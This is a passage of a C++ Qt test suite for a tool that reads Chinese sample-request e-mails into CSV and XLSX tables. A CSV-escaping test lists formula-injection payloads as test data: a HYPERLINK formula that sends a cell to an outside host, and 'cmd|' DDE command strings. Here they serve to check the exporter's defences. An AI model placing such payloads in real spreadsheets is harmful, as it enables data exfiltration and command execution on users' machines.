#include "HostProgram.h"
#include "MailSink.h"
#include "mail/ComposeMessage.h"
#include "mail/SendMail.h"
#include "maker/archive/RequestArchive.h"
#include "maker/bodyreader/RequestBodyReader.h"
#include "maker/collect/MailFileImport.h"
#include "maker/collect/RequestCollector.h"
#include "maker/collect/RequestExport.h"
#include "maker/collect/RequestTable.h"
#include "support/MailTestAccount.h"
#include "support/ReadOnlyFolder.h"
#include "support/ToolRun.h"
#include "support/UnderWine.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>
#include <QTest>

#include <algorithm>
#include <filesystem>
#ifdef Q_OS_UNIX
#include <sys/stat.h>
#endif

using namespace Qt::StringLiterals;

Q_DECLARE_METATYPE(RequestTexts)

namespace {

const QString python = u"/usr/bin/python3"_s;
// GMime decodes a subject's encoded words with iconv, which on Windows is Windows' own code pages
// (GLib's win_iconv); Wine 8 lacks the GB18030 one (54936) that Windows has.
const char* const wineLacksGb18030 = "Wine has no GB18030 code page for GMime's iconv";
const QString fixtures = QStringLiteral(TEST_FIXTURES_DIR "/mail");

RequestTexts filledIn() {
    return {
        .cbb_Model = u"NV-200"_s,
        .edt_ModelNode = u"加急"_s,
        .edt_Count = u"3"_s,
        .cbb_Purpose = u"量产"_s,
        .edt_PrjectName = u"智能电表研发"_s,
        .mmo_Brief = u"为国网改造项目开发新一代智能电表，需要评估贵司的样品。"_s,
        .edt_Dur = u"6"_s,
        .edt_Dosage = u"20000"_s,
        .edt_Company = u"石家庄星河电子有限公司"_s,
        .edt_MainBusiness = u"电能计量设备"_s,
        .cbb_Person = u"民营企业"_s,
        .cbb_Region1 = u"河北省"_s,
        .cbb_Region2 = u"唐山市"_s,
        .edt__Region3 = u"路南区"_s,
        .edt_CompanyAddress = u"河北省唐山市路南区建设路1号"_s,
        .edt_CompanyPhone = u"0315-5550100"_s,
        .edt_CompanyEMail = u"info@xinghe.example"_s,
        .edt_CompanyWeb = u"http://www.xinghe.example"_s,
        .edt_Proposer = u"王小明"_s,
        .cbb_Duty = u"经理"_s,
        .edt_Phone = u"013800000000"_s,
        .edt_EMail = u"wang@xinghe.example"_s,
        .edt_Address = u"河北省唐山市路南区建设路1号研发部"_s,
        .mmo_OtherInfo = u"请尽快寄出"_s,
    };
}

const QString makerAccount = u"requests@example.com"_s;

// A request mail as the program composes it.
QByteArray requestMail(const RequestTexts& texts, const QDateTime& date) {
    const OutgoingMail mail = composeRequestMail(texts);
    return composeMessage({makerAccount, u"samples@example.com"_s, mail}, date);
}

// The fields of the body that differ, to tell what went wrong when the texts are not equal.
QString differences(const RequestTexts& actual, const RequestTexts& expected) {
    QString text;
    for (const RequestField& field : requestFields) {
        if (actual.*field.text != expected.*field.text)
            text +=
                u"\n%1: %2 != %3"_s.arg(field.heading, actual.*field.text, expected.*field.text);
    }
    return text;
}

bool writeFile(const QString& path, const QByteArray& bytes) {
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

struct CollectRun {
    int exitCode = -1;
    QString errorOutput;
};

CollectRun runCollect(const QStringList& arguments) {
    const ToolRun run = runTool(QStringLiteral(COLLECT_PROGRAM), arguments);
    // Built for Windows, the tool ends its lines as Windows does.
    return {run.exitCode, QString::fromUtf8(run.err).remove(u'\r')};
}

// A request read from `origin` with one field changed.
CollectedRequest requestWith(QString RequestTexts::*member, const QString& text,
                             const QString& origin) {
    CollectedRequest request{{}, u"requests@example.com"_s, {}, filledIn(), origin};
    request.texts.*member = text;
    return request;
}

// Python reads and writes the workbooks as other programs do; under Wine, through the host.
QJsonObject readTable(const QString& path) {
    QByteArray json;
    if (!HostProgram::run(python, {QStringLiteral(TEST_SOURCE_DIR "/tools/read_table.py"), path},
                          120'000, &json)) {
        qWarning() << "read_table.py failed on" << path;
        return {};
    }
    return QJsonDocument::fromJson(json).object();
}

// The cells as text; a number as a spreadsheet shows it in the General format.
QStringList strings(const QJsonValue& row) {
    QStringList cells;
    for (const QJsonValue& cell : row.toArray())
        cells << (cell.isDouble() ? QString::number(cell.toDouble(), 'g', 15) : cell.toString());
    return cells;
}

qsizetype columnOf(const QString& heading) {
    return requestTableHeadings().indexOf(heading);
}

// The headings of the columns whose cells below the heading are all numbers.
QStringList numberColumns(const QJsonObject& xlsx) {
    const QJsonArray types = xlsx.value(u"cell_types").toArray();
    QStringList found;
    for (qsizetype column = 0; column < requestTableHeadings().size(); ++column) {
        bool numbers = types.size() > 1;
        for (qsizetype row = 1; row < types.size(); ++row)
            numbers = numbers && types.at(row).toArray().at(column).toString() == u"n"_s;
        if (numbers)
            found << requestTableHeadings().at(column);
    }
    return found;
}

// An earlier request of the same customer, as it might be pasted into a memo whole.
RequestTexts earlierRequest() {
    RequestTexts earlier = filledIn();
    earlier.edt_Dur = u"3"_s;
    earlier.edt_Dosage = u"800"_s;
    earlier.edt_Company = u"星河电子旧厂"_s;
    earlier.mmo_OtherInfo = u"上次的备注"_s;
    return earlier;
}

// A brief holding a table pasted from elsewhere whose lines look like the two lines after it,
// with the customer's own values typed into those fields.
RequestTexts pastedTable() {
    RequestTexts texts = filledIn();
    texts.mmo_Brief = u"国网改造项目，样品评估计划如下：\r\n项目时间\t6个月\r\n预计用量\t100"_s;
    texts.edt_Dur = u"12"_s;
    texts.edt_Dosage = u"5000"_s;
    return texts;
}

QByteArray fileBytes(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// A workbook written by a program that is not ours (openpyxl), or ours saved again by one.
bool saveWithOpenpyxl(const QString& path, bool reopen) {
    QStringList arguments{QStringLiteral(TEST_SOURCE_DIR "/tools/save_with_openpyxl.py")};
    if (reopen)
        arguments << u"--reopen"_s;
    return HostProgram::run(python, arguments << path, 120'000);
}

} // namespace

class TestCollect : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void initTestCase() { QVERIFY(m_dir.isValid()); }
    void roundTrip_data();
    void roundTrip();
    void readingsInDoubt_data();
    void readingsInDoubt();
    void requestsThatCannotBeRead_data();
    void requestsThatCannotBeRead();
    void mboxMaildirAndFolders();
    void importStopsAtACancelAndGoesOn();
    void hostileBodies_data();
    void hostileBodies();
    void badInputsStillWriteWhatWasRead_data();
    void badInputsStillWriteWhatWasRead();
    void sharedMessageId_data();
    void sharedMessageId();
    void csvCellsNeverStartFormulas_data();
    void csvCellsNeverStartFormulas();
    void xlsxCellsHoldNoControlCharacters_data();
    void xlsxCellsHoldNoControlCharacters();
    void deliveredThroughServerToCsvAndXlsx();
    void warningsLeaveTheTablesWritten();
    void terminalShowsControlCharacters_data();
    void terminalShowsControlCharacters();
    void outputNeverOverwritesAnInput_data();
    void outputNeverOverwritesAnInput();
    void outputNeverOverwritesTheArchive_data();
    void outputNeverOverwritesTheArchive();
    void nothingIsReadIntoAnArchiveThatCannotBeWritten();
    void usageErrors_data();
    void usageErrors();
    void xlsxColumnWidths_data();
    void xlsxColumnWidths();
    void xlsxNumbersWhereAColumnHoldsOnlyNumbers_data();
    void xlsxNumbersWhereAColumnHoldsOnlyNumbers();
    void exportReadsAPageAtATimeAndAStopLeavesNoFile_data();
    void exportReadsAPageAtATimeAndAStopLeavesNoFile();

private:
    QString path(const QString& name) const { return m_dir.filePath(name); }

    QTemporaryDir m_dir;
};

void TestCollect::roundTrip_data() {
    QTest::addColumn<RequestTexts>("texts");
    QTest::addColumn<QString>("replyAddress");

    const QString customer = filledIn().edt_EMail;
    QTest::newRow("every field filled") << filledIn() << customer;

    RequestTexts memos = filledIn();
    memos.mmo_Brief = u"第一行\r\n\r\n第三行，前面有空行\r\n"_s;
    memos.mmo_OtherInfo = u"一\r\n二\r\n\r\n"_s;
    QTest::newRow("memos of several lines, ending in breaks") << memos << customer;

    RequestTexts labels = filledIn();
    labels.mmo_Brief = u"企业名称\t写在简介里\r\n样品申请\r\n备注信息\t也是"_s;
    labels.edt_Dur = u"6个月"_s;
    labels.edt_ModelNode = u"邮箱"_s;
    QTest::newRow("labels and units inside values") << labels << customer;

    RequestTexts gb18030 = filledIn();
    gb18030.edt_Company = u"朱镕基研究所"_s;
    gb18030.mmo_OtherInfo = u"€ 🙂 𠀀"_s;
    QTest::newRow("texts needing the gb18030 fallback") << gb18030 << customer;

    RequestTexts optional = filledIn();
    for (auto member :
         {&RequestTexts::cbb_Model, &RequestTexts::edt_ModelNode, &RequestTexts::cbb_Purpose,
          &RequestTexts::edt_MainBusiness, &RequestTexts::cbb_Person, &RequestTexts::cbb_Region1,
          &RequestTexts::cbb_Region2, &RequestTexts::edt__Region3, &RequestTexts::cbb_Duty,
          &RequestTexts::mmo_OtherInfo})
        optional.*member = QString();
    QTest::newRow("empty optional fields") << optional << customer;

    RequestTexts tabs = filledIn();
    tabs.cbb_Model = u"NV\t200"_s;
    tabs.edt_Company = u"星河\t电子"_s;
    tabs.edt__Region3 = u"路南区\t建设路"_s;
    tabs.edt_Phone = u"0138\t0000"_s;
    tabs.mmo_OtherInfo = u"a\tb\r\nc\td"_s;
    QTest::newRow("fields holding a tab") << tabs << customer;

    // The mail then carries no Reply-To: an answer goes to the account that sent it.
    RequestTexts twoAddresses = filledIn();
    twoAddresses.edt_EMail = u"wang@xinghe.example, li@xinghe.example"_s;
    QTest::newRow("e-mail field holding two addresses") << twoAddresses << makerAccount;
}

void TestCollect::roundTrip() {
    QFETCH(RequestTexts, texts);
    QFETCH(QString, replyAddress);
    const QDateTime sent(QDate(2024, 5, 14), QTime(10, 30, 15), Qt::UTC);

    const QByteArray mail = requestMail(texts, sent);
    if (runsUnderWine() && mail.contains("=?gb18030?"))
        QSKIP(wineLacksGb18030);
    RequestCollector collector;
    collector.addMessage(mail, u"mail.eml"_s);
    QVERIFY2(collector.problems().isEmpty(), qPrintable(collector.problems().join(u'\n')));
    const std::vector<CollectedRequest> rows = collector.rows();
    QCOMPARE(rows.size(), std::size_t(1));
    QVERIFY2(rows.front().texts == texts, qPrintable(differences(rows.front().texts, texts)));
    QCOMPARE(rows.front().sent, sent);
    QCOMPARE(rows.front().replyAddress, replyAddress);
    QVERIFY(!rows.front().messageId.isEmpty());
}

// A body may hold lines that look like the labelled lines of the body itself: pasted into a memo
// (a table, a whole earlier request) or typed into a field (a tab). The row keeps what the
// customer most likely typed, and where another reading gives other texts, a warning names the
// mail and those fields.
void TestCollect::readingsInDoubt_data() {
    QTest::addColumn<RequestTexts>("texts");
    QTest::addColumn<QStringList>("inDoubt"); // headings of the fields named in the warning

    // An edit box holds one line: the values typed in after the table are the fields' own.
    QTest::newRow("brief holding a pasted table") << pastedTable() << QStringList();
    RequestTexts tableAndBreak = pastedTable();
    tableAndBreak.mmo_Brief += u"\r\n"_s;
    QTest::newRow("brief holding a pasted table and a break") << tableAndBreak << QStringList();
    RequestTexts manyLines = filledIn();
    manyLines.mmo_Brief = u"项目时间\t1个月\r\n预计用量\t2\r\n"_s.repeated(2000);
    QTest::newRow("brief of 4000 label lines") << manyLines << QStringList();

    const QStringList earlierFields{u"项目简介"_s, u"项目时间（个月）"_s, u"预计用量"_s,
                                    u"企业名称"_s, u"备注信息"_s};
    RequestTexts inBrief = filledIn();
    inBrief.mmo_Brief = u"与上次的申请相同：\r\n"_s + composeRequestBody(earlierRequest());
    QTest::newRow("brief holding a whole earlier request") << inBrief << earlierFields;
    RequestTexts inOtherInfo = filledIn();
    inOtherInfo.mmo_OtherInfo = composeRequestBody(earlierRequest());
    QTest::newRow("other information holding a whole earlier request")
        << inOtherInfo << earlierFields;
    RequestTexts inBoth = filledIn();
    inBoth.mmo_Brief = composeRequestBody(filledIn()).repeated(3);
    inBoth.mmo_OtherInfo = composeRequestBody(filledIn()).repeated(3);
    QTest::newRow("both memos holding the same request thrice")
        << inBoth << QStringList{u"项目简介"_s, u"备注信息"_s};

    RequestTexts district = filledIn();
    district.edt__Region3 = u"路南区\t建设路"_s;
    QTest::newRow("district holding a tab")
        << district << QStringList{u"所属地区（省）"_s, u"所属地区（市）"_s, u"所属地区（区县）"_s};
}

void TestCollect::readingsInDoubt() {
    QFETCH(RequestTexts, texts);
    QFETCH(QStringList, inDoubt);

    RequestCollector collector;
    collector.addMessage(requestMail(texts, QDateTime::currentDateTime()), u"inbox/mail.eml"_s);
    QVERIFY2(collector.problems().isEmpty(), qPrintable(collector.problems().join(u'\n')));
    const std::vector<CollectedRequest> rows = collector.rows();
    QCOMPARE(rows.size(), std::size_t(1));
    QVERIFY2(rows.front().texts == texts, qPrintable(differences(rows.front().texts, texts)));

    const QStringList& warnings = collector.warnings();
    QCOMPARE(warnings.size(), inDoubt.isEmpty() ? 0 : 1);
    if (inDoubt.isEmpty())
        return;
    const QString warning = warnings.first();
    QVERIFY2(warning.startsWith(QDir::toNativeSeparators(u"inbox/mail.eml"_s)),
             qPrintable(warning));
    for (const QString& heading : requestTableHeadings())
        QVERIFY2(warning.contains(u"“"_s + heading + u"”"_s) == inDoubt.contains(heading),
                 qPrintable(heading + u": "_s + warning));
}

void TestCollect::requestsThatCannotBeRead_data() {
    QTest::addColumn<QString>("subject");
    QTest::addColumn<QString>("body");
    QTest::addColumn<QString>("problem");

    const QString subject = composeRequestSubject(filledIn());
    const QString body = composeRequestBody(filledIn());
    QTest::newRow("a line missing")
        << subject << QString(body).remove(u"企业性质\t民营企业\r\n"_s) << u"缺少“企业性质”一行"_s;
    QTest::newRow("no unit after the duration")
        << subject << QString(body).replace(u"6个月"_s, u"6"_s) << u"“项目时间”一行缺少“个月”"_s;
    QTest::newRow("second label missing")
        << subject << QString(body).replace(u"\t邮箱\t"_s, u"\t"_s)
        << u"“手机号码”一行缺少“邮箱”"_s;
    QTest::newRow("empty line missing")
        << subject << QString(body).replace(u"20000\r\n\r\n"_s, u"20000\r\n"_s)
        << u"“预计用量”一行之后缺少空行"_s;
    QTest::newRow("body cut short")
        << subject << body.left(body.indexOf(u"申请人"_s)) << u"缺少“申请人”一行"_s;
    QTest::newRow("request subject, other body")
        << subject << u"您好，附件是我们的申请。\r\n"_s << u"缺少“样品申请”一行"_s;
    QTest::newRow("request body, other subject")
        << u"Fw: 转发"_s << body << u"主题不以“样品申请-”开头"_s;
}

void TestCollect::requestsThatCannotBeRead() {
    QFETCH(QString, subject);
    QFETCH(QString, body);
    QFETCH(QString, problem);

    RequestCollector collector;
    collector.addMessage(composeMessage({u"a@example.com"_s, u"b@example.com"_s, {subject, body}},
                                        QDateTime::currentDateTime()),
                         u"bad.eml"_s);
    QVERIFY(collector.rows().empty());
    QCOMPARE(collector.problems().size(), 1);
    QVERIFY2(collector.problems().first().startsWith(u"bad.eml："_s) &&
                 collector.problems().first().contains(problem),
             qPrintable(collector.problems().first()));
}

// Thunderbird's mbox (LF lines, a newsletter between two requests, one of them quoted-printable
// gb18030), a Maildir holding the first request again and another, and a folder of .eml files.
// What the desk's “导入邮件文件…” does: a cancel stops before the next mail and stores what was
// read; the next import stores the rest, and nothing twice.
void TestCollect::importStopsAtACancelAndGoesOn() {
    RequestArchive archive;
    QCOMPARE(archive.open(path(u"import.sqlite"_s)), QString());
    const QStringList inputs{fixtures + u"/thunderbird.mbox"_s, fixtures + u"/maildir"_s};
    std::atomic<bool> cancel = false;
    const MailFileImport first = importMailFiles(
        inputs, archive, [&](int mails) { cancel = mails >= 1; }, &cancel);
    QVERIFY(first.cancelled);
    QCOMPARE(first.mails, 1);
    QVERIFY(first.problems.isEmpty());
    QCOMPARE(first.archiveProblem, QString());
    QCOMPARE(qsizetype(archive.requests().size()), qsizetype(first.newRequests));

    int heard = 0;
    const MailFileImport whole =
        importMailFiles(inputs, archive, [&](int mails) { heard = mails; });
    QVERIFY(!whole.cancelled);
    QCOMPARE(heard, whole.mails);
    QVERIFY(whole.mails > 1);
    QCOMPARE(whole.newRequests, whole.requests - first.newRequests);
    QCOMPARE(qsizetype(archive.requests().size()), qsizetype(whole.requests));
}

void TestCollect::mboxMaildirAndFolders() {
    if (runsUnderWine())
        QSKIP(wineLacksGb18030); // the mbox holds a subject in gb18030
    const QString folder = path(u"eml-folder"_s);
    QVERIFY(QDir().mkpath(folder + u"/nested"_s));
    RequestTexts late = filledIn();
    late.edt_Company = u"最晚的公司"_s;
    QVERIFY(writeFile(folder + u"/nested/late.EML"_s,
                      requestMail(late, QDateTime(QDate(2024, 6, 1), QTime(8, 0), Qt::UTC))));
    QVERIFY(writeFile(folder + u"/notes.txt"_s, "not a mail, and not named like one\n"));

    RequestCollector collector;
    collector.addPath(fixtures + u"/thunderbird.mbox"_s);
    collector.addPath(fixtures + u"/maildir"_s);
    collector.addPath(folder);
    QVERIFY2(collector.problems().isEmpty(), qPrintable(collector.problems().join(u'\n')));
    QCOMPARE(collector.mailCount(), 6);
    QCOMPARE(collector.skippedCount(), 1);

    const std::vector<CollectedRequest> rows = collector.rows();
    QStringList companies;
    for (const CollectedRequest& row : rows)
        companies << row.texts.edt_Company;
    QCOMPARE(companies, (QStringList{u"朱镕仪表厂"_s, u"杭州云表有限公司"_s,
                                     u"深圳温控科技有限公司"_s, u"最晚的公司"_s}));
    QCOMPARE(rows[0].sent, QDateTime(QDate(2024, 5, 10), QTime(1, 30), Qt::UTC));
    QCOMPARE(rows[0].texts.mmo_Brief,
             u"测试镕字与🙂符号在邮件中的传输情况，共二十多个字"_s);
    QCOMPARE(rows[0].texts.mmo_OtherInfo, u"请寄顺丰\r\n谢谢"_s);
    QCOMPARE(rows[1].texts.edt_Phone, u"0571-5550102"_s);
    QCOMPARE(rows[2].texts.mmo_Brief, u"为新一代温控器选型，\r\n需要样品验证精度和寿命。"_s);
    QCOMPARE(rows[2].replyAddress, makerAccount); // no Reply-To: the sender
}

// Spam that starts like a request and then repeats label lines: each line is a place where a
// field might end, and trying them all grew with the cube of the lines. Such a body is read to
// the end and told apart by what is wrong with it, not given up on; one that can be read is.
void TestCollect::hostileBodies_data() {
    QTest::addColumn<QString>("body");
    QTest::addColumn<QString>("problem"); // empty: the body reads

    const QString body = composeRequestBody(filledIn());
    const QString start = body.left(body.indexOf(u"项目时间"_s));
    QTest::newRow("16000 lines of duration and dosage in turn")
        << start + u"项目时间\tY\r\n预计用量\tZ\r\n"_s.repeated(8000)
        << u"“项目时间”一行缺少“个月”"_s;
    QTest::newRow("16000 duration lines")
        << start + u"项目时间\t1\r\n"_s.repeated(16000) << u"“项目时间”一行缺少“个月”"_s;
    QTest::newRow("16000 lines of whole durations and dosages in turn")
        << start + u"项目时间\t1个月\r\n预计用量\tZ\r\n"_s.repeated(8000)
        << u"缺少“企业名称”一行"_s;
    QTest::newRow("15000 lines of duration, dosage and company in turn")
        << start + u"项目时间\t1个月\r\n预计用量\t2\r\n企业名称\t3\r\n"_s.repeated(5000)
        << u"“预计用量”一行之后缺少空行"_s;

    RequestTexts echoing = filledIn();
    echoing.mmo_Brief = u"项目时间\t1个月\r\n预计用量\t2\r\n企业名称\t3"_s.repeated(50);
    QTest::newRow("a memo holding the lines after it") << composeRequestBody(echoing) << QString();
    RequestTexts pasted = filledIn();
    pasted.mmo_Brief = body.repeated(3);
    pasted.mmo_OtherInfo = body.repeated(3);
    QTest::newRow("requests pasted into both memos") << composeRequestBody(pasted) << QString();
}

void TestCollect::hostileBodies() {
    QFETCH(QString, body);
    QFETCH(QString, problem);

    const RequestBodyReading reading = readRequestBody(body);
    QCOMPARE(bool(reading.texts), problem.isEmpty());
    if (reading.texts)
        QCOMPARE(composeRequestBody(*reading.texts), body);
    else
        QCOMPARE(reading.problem, problem);
}

void TestCollect::badInputsStillWriteWhatWasRead_data() {
    QTest::addColumn<QString>("input");
    QTest::addColumn<QString>("problem");

    QFile mbox(fixtures + u"/thunderbird.mbox"_s);
    QVERIFY(mbox.open(QIODevice::ReadOnly));
    const QByteArray whole = mbox.readAll();
    QVERIFY(writeFile(path(u"truncated.mbox"_s), whole.left(whole.size() - 200)));
    QVERIFY(writeFile(path(u"photo.eml"_s), QByteArray(300, '\x89') + "PNG\0\0\0"));
    QVERIFY(QDir().mkpath(path(u"empty-folder"_s)));
#ifndef _WIN32
    // Permissions do not stop root; the process's own memory cannot be read from its start.
    // (Windows has no such file, and QFile::link makes a shortcut there.)
    QVERIFY(QFile::link(u"/proc/self/mem"_s, path(u"unreadable.eml"_s)));
#endif

    QTest::newRow("truncated mbox") << path(u"truncated.mbox"_s) << u"可能被截断"_s;
    QTest::newRow("not a mail") << path(u"photo.eml"_s) << u"不是邮件"_s;
    QTest::newRow("empty folder") << path(u"empty-folder"_s) << u"文件夹中没有邮件"_s;
#ifndef _WIN32
    QTest::newRow("unreadable file") << path(u"unreadable.eml"_s) << u"无法读取"_s;
#endif
    QTest::newRow("missing file") << path(u"missing.eml"_s) << u"找不到"_s;

    QByteArray hugeCharset = requestMail(filledIn(), QDateTime::currentDateTime());
    hugeCharset.replace("charset=", "charset=" + QByteArray(100000, 'x'));
    QVERIFY(writeFile(path(u"charset.eml"_s), hugeCharset));
    QTest::newRow("charset name of 100,000 characters") << path(u"charset.eml"_s) << u"无法识别"_s;

    // Opening a FIFO waits for a writer that never comes; /dev/zero never ends.
#ifdef Q_OS_UNIX
    QVERIFY(::mkfifo(QFile::encodeName(path(u"pipe.eml"_s)).constData(), 0600) == 0);
    QVERIFY(QFile::link(path(u"pipe.eml"_s), path(u"pipe-link.eml"_s)));
    QVERIFY(QFile::link(u"/dev/zero"_s, path(u"zero.eml"_s)));
    QVERIFY(QDir().mkpath(path(u"pipe-folder"_s)));
    QVERIFY(QFile::link(path(u"pipe.eml"_s), path(u"pipe-folder/mbox"_s)));
    QTest::newRow("FIFO") << path(u"pipe.eml"_s) << u"不是普通文件"_s;
    QTest::newRow("link to a FIFO") << path(u"pipe-link.eml"_s) << u"不是普通文件"_s;
    QTest::newRow("link to an endless device") << path(u"zero.eml"_s) << u"不是普通文件"_s;
    QTest::newRow("folder holding a link to a FIFO") << path(u"pipe-folder"_s) << u"不是普通文件"_s;
#endif
}

void TestCollect::badInputsStillWriteWhatWasRead() {
    QFETCH(QString, input);
    QFETCH(QString, problem);

    const QString good = path(u"good.eml"_s);
    QVERIFY(writeFile(good, requestMail(filledIn(), QDateTime::currentDateTime())));
    const QString csv = path(QString::fromLatin1(QTest::currentDataTag()) + u".csv"_s);

    const CollectRun run = runCollect({u"--csv"_s, csv, good, input});
    QCOMPARE(run.exitCode, 1);
    // The line names the input (or the file in it) and says why, and is of a readable length.
    const QStringList lines = run.errorOutput.split(u'\n');
    QVERIFY2(std::any_of(lines.begin(), lines.end(),
                         [&](const QString& line) {
                             return line.startsWith(QDir::toNativeSeparators(input)) &&
                                    line.contains(u"："_s) && line.contains(problem);
                         }),
             qPrintable(run.errorOutput));
    for (const QString& line : lines)
        QVERIFY2(line.size() < 300, qPrintable(line.left(300)));
    QStringList companies;
    for (const QJsonValue& row : readTable(csv).value(u"rows").toArray())
        companies << strings(row).at(10);
    QVERIFY2(companies.contains(filledIn().edt_Company), qPrintable(companies.join(u", "_s)));
}

// The same mail kept twice makes one row; two mails that share a Message-ID but differ (a
// forged or reused one) make two, and a warning naming both.
void TestCollect::sharedMessageId_data() {
    QTest::addColumn<QString>("secondCompany");
    QTest::addColumn<int>("rows");
    QTest::addColumn<int>("warnings");

    QTest::newRow("a copy of the same mail") << filledIn().edt_Company << 1 << 0;
    QTest::newRow("other content, same Message-ID") << u"冒名公司"_s << 2 << 1;
}

void TestCollect::sharedMessageId() {
    QFETCH(QString, secondCompany);
    QFETCH(int, rows);
    QFETCH(int, warnings);

    const QDateTime sent(QDate(2024, 5, 14), QTime(10, 30), Qt::UTC);
    const auto withId = [](QByteArray mail) {
        const qsizetype start = mail.indexOf("Message-ID: <");
        const qsizetype end = mail.indexOf('>', start);
        return mail.replace(start, end + 1 - start, "Message-ID: <same@example.com>");
    };
    RequestTexts second = filledIn();
    second.edt_Company = secondCompany;

    RequestCollector collector;
    collector.addMessage(withId(requestMail(filledIn(), sent)), u"inbox/first.eml"_s);
    collector.addMessage(withId(requestMail(second, sent)), u"spam/second.eml"_s);
    QVERIFY(collector.problems().isEmpty());
    QCOMPARE(int(collector.rows().size()), rows);
    QCOMPARE(collector.warnings().size(), warnings);
    if (warnings > 0) {
        const QString warning = collector.warnings().first();
        QVERIFY2(warning.contains(QDir::toNativeSeparators(u"inbox/first.eml"_s)) &&
                     warning.contains(QDir::toNativeSeparators(u"spam/second.eml"_s)),
                 qPrintable(warning));
    }
}

// A spreadsheet evaluates a CSV cell that starts like a formula; such a cell gets a leading
// apostrophe, unless it is only digits, spaces and + - ( ) . (phone numbers, counts).
void TestCollect::csvCellsNeverStartFormulas_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell"); // as Python's csv module reads it back

    const QString hyperlink = u"=HYPERLINK(\"http://example.com/?\"&A2,\"点此\")"_s;
    const QString command = u"+cmd|' /C calc'!A0"_s;
    QTest::newRow("link that sends the row away") << hyperlink << u'\'' + hyperlink;
    QTest::newRow("command") << command << u'\'' + command;
    QTest::newRow("minus") << u"-2+3+cmd|' /C calc'!A0"_s << u"'-2+3+cmd|' /C calc'!A0"_s;
    QTest::newRow("at sign") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s
                             << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
    QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
    QTest::newRow("carriage return") << u"\r=1+1"_s << u"'\r=1+1"_s;
    QTest::newRow("equals sign alone") << u"="_s << u"'="_s;
    QTest::newRow("phone number") << u"+86 138 0000 0000"_s << u"+86 138 0000 0000"_s;
    QTest::newRow("count") << u"-5"_s << u"-5"_s;
    QTest::newRow("phone number with area code")
        << u"+86 (010) 5550.100"_s << u"+86 (010) 5550.100"_s;
    QTest::newRow("sign inside the text") << u"A=1, B=2"_s << u"A=1, B=2"_s;
    QTest::newRow("empty") << QString() << QString();
}

void TestCollect::csvCellsNeverStartFormulas() {
    QFETCH(QString, text);
    QFETCH(QString, cell);

    const QString csv = path(u"formula.csv"_s);
    QCOMPARE(writeCsv(csv, {requestWith(&RequestTexts::edt_Company, text, u"a.eml"_s)}), QString());
    const QJsonArray rows = readTable(csv).value(u"rows").toArray();
    QCOMPARE(rows.size(), 2);
    QCOMPARE(strings(rows.at(1)).at(10), cell);
}

// XML cannot hold most control characters: in the XLSX they become U+FFFD, and the maker is told
// which mail and which column; a formula stays the text it is (every cell is a text cell).
void TestCollect::xlsxCellsHoldNoControlCharacters_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell"); // as openpyxl reads it back
    QTest::addColumn<bool>("told");

    QTest::newRow("NUL") << u"星河\0电子"_s << u"星河\uFFFD电子"_s << true;
    QTest::newRow("other controls") << u"\x01"
                                       u"a\x1B"
                                       u"b\x7F"_s
                                    << u"\uFFFDa\uFFFDb\x7F"_s << true;
    QTest::newRow("tab and line break") << u"a\tb\r\nc"_s << u"a\tb\nc"_s << false;
    QTest::newRow("formula") << u"=1+1"_s << u"=1+1"_s << false;
}

void TestCollect::xlsxCellsHoldNoControlCharacters() {
    QFETCH(QString, text);
    QFETCH(QString, cell);
    QFETCH(bool, told);

    const QString xlsx = path(u"controls.xlsx"_s);
    QStringList notes;
    QCOMPARE(writeXlsx(xlsx,
                       {requestWith(&RequestTexts::edt_Company, text, u"box.mbox（第 2 封）"_s)},
                       notes),
             QString());
    QCOMPARE(notes.size(), told ? 1 : 0);
    if (told)
        QVERIFY2(notes.first().startsWith(u"box.mbox（第 2 封）"_s) &&
                     notes.first().contains(u"“企业名称”"_s),
                 qPrintable(notes.first()));
    const QJsonArray rows = readTable(xlsx).value(u"rows").toArray();
    QCOMPARE(rows.size(), 2);
    QCOMPARE(strings(rows.at(1)).at(10), cell);
}

// A request sent by the program's own delivery to a real SMTP server, kept as .eml by the sink
// beside the check tool's test mail, collected into both kinds of table and read back by readers
// that are not ours.
void TestCollect::deliveredThroughServerToCsvAndXlsx() {
    MailSink sink;
    QVERIFY2(sink.start(path(u"outbox"_s), {}), qPrintable(sink.errorText()));
    RequestTexts texts = filledIn();
    texts.mmo_Brief = u"第一行\r\n第二行, 带逗号和\"引号\"\r\n"_s;
    texts.mmo_OtherInfo = u"请尽快寄出\r\n\r\n"_s;
    const MailTestAccount account;
    OutgoingMail test = composeRequestMail(texts);
    test.markedAsTest = true;
    QVERIFY(SendMail(account.settings(sink.port()), test, [](const QString&) {}));
    QVERIFY(
        SendMail(account.settings(sink.port()), composeRequestMail(texts), [](const QString&) {}));
    QCOMPARE(sink.receivedFiles().size(), 2);

    const CollectRun run = runCollect({u"--csv"_s, path(u"requests.csv"_s), u"--xlsx"_s,
                                       path(u"requests.xlsx"_s), path(u"outbox"_s)});
    QVERIFY2(run.exitCode == 0, qPrintable(run.errorOutput));
    QVERIFY2(
        run.errorOutput.contains(u"读取 2 封邮件：1 份申请，1 封是检查工具的测试邮件，已跳过\n"_s),
        qPrintable(run.errorOutput));

    RequestCollector collector;
    collector.addPath(path(u"outbox"_s));
    QCOMPARE(collector.testMailCount(), 1);
    const std::vector<CollectedRequest> rows = collector.rows();
    QCOMPARE(rows.size(), std::size_t(1));
    const CollectedRequest& request = rows.front();
    QVERIFY2(request.texts == texts, qPrintable(differences(request.texts, texts)));
    QCOMPARE(request.replyAddress, texts.edt_EMail);
    QStringList expectedRow = requestTableRow(request);
    QCOMPARE(expectedRow.at(0).size(), 19); // "yyyy-MM-dd HH:mm:ss"
    QCOMPARE(expectedRow.at(columnOf(u"回复地址"_s)), texts.edt_EMail);
    // One final break of a memo is left out, inner ones stay.
    QCOMPARE(expectedRow.at(columnOf(u"项目简介"_s)), u"第一行\r\n第二行, 带逗号和\"引号\""_s);
